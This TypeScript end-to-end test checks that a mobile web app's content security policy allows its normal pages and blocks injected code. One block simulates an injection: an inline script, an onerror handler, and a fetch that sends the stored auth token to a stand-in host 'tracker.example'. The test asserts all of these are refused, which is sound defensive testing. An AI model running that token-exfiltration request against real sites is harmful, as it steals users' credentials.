// The content security policy in Chromium: the app's main roads run under
// it without one refusal (the knowledge base's WebAssembly, the notices'
// rich text, the PDF page, the travel page, photos), while markup slipped
// into the page runs nothing and nothing is sent to a host the policy does
// not name.

import { afterEach, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { DRIVER, openApp, type AppSession } from './harness';

let app: AppSession | undefined;

afterEach(async () => {
  await app?.close();
  app = undefined;
});

const visible = (page: Page, selector: string) => page.locator(`.page:visible ${selector}`);

/** The policy's refusals Chromium reports on the page and in its frames. */
function refusals(page: Page): string[] {
  const seen: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) seen.push(`${message.text()} (${message.location().url}:${message.location().lineNumber})`);
  });
  return seen;
}

it('walks the main roads without a refusal, and runs no slipped-in script nor sends to another host', async () => {
  app = await openApp({ consented: true, signedIn: DRIVER.account, geolocation: { latitude: 30.1801, longitude: 120.2577 } });
  const { page, context } = app;
  const refused = refusals(page);
  const sentElsewhere: string[] = [];
  await context.route('https://tracker.example/**', (route) => {
    sentElsewhere.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  const back = () => visible(page, '.van-nav-bar__left').click();

  // the knowledge base on sql.js
  await page.locator('.crew__grid .van-grid-item', { hasText: '知识库' }).click();
  await visible(page, '.knowledge__row').filter({ hasText: '危险品分类' }).click();
  await expect.poll(() => visible(page, '.wxp__row').count(), { timeout: 10000 }).toBe(9);
  await back();
  await back();

  // a notice with its rich text and its pdf attachment on the local PDF page
  await page.locator('.crew__grid').getByText('通知公告', { exact: true }).click();
  await visible(page, '.notices__row').first().click();
  await visible(page, '.notice__file').first().waitFor();
  await visible(page, '.notice__file').filter({ hasText: '.pdf' }).click();
  const pdf = (await (await visible(page, 'iframe.web-view__frame').elementHandle())!.contentFrame())!;
  await expect.poll(() => pdf.locator('canvas.pdf__page').count(), { timeout: 15000 }).toBeGreaterThan(0);
  await expect.poll(() => pdf.evaluate(() => document.body.dataset.done ?? '')).toBe('1');
  await back();
  await back();
  await back();

  // the travel page with its local drawing
  await page.locator('.crew__grid').getByText('出行服务', { exact: true }).click();
  const travel = (await (await visible(page, 'iframe.web-view__frame').elementHandle())!.contentFrame())!;
  await expect.poll(() => travel.evaluate(() => document.body?.dataset.done ?? ''), { timeout: 15000 }).toBe('1');
  await back();

  // the user tab with the avatar
  await page.locator('.tab-bar__item', { hasText: '个人信息' }).click();
  await visible(page, '.user__row').first().waitFor();

  expect(refused).toEqual([]);

  // What a hostile text could slip into the page runs nothing and sends nothing.
  const slipped = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.slippedRan = true';
    document.head.append(script);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.slippedRan = true');
    // The error event comes after the inline handler would have run.
    const failed = new Promise((resolve) => handler.addEventListener('error', resolve));
    handler.src = 'data:,';
    document.body.append(handler);
    await failed;
    const sent = await fetch('https://tracker.example/collect?t=' + localStorage.getItem('app:TOKEN')).then(
      () => 'sent',
      () => 'refused',
    );
    const picture = new Image();
    picture.src = 'https://tracker.example/pixel.gif';
    await new Promise((resolve) => (picture.onerror = picture.onload = resolve));
    handler.remove();
    return { ran: (window as { slippedRan?: boolean }).slippedRan ?? false, sent };
  });
  expect(slipped).toEqual({ ran: false, sent: 'refused' });
  expect(sentElsewhere).toEqual([]);
  // the refusals of these were reported as the road's would have been
  await expect.poll(() => refused.length).toBeGreaterThan(0);
});
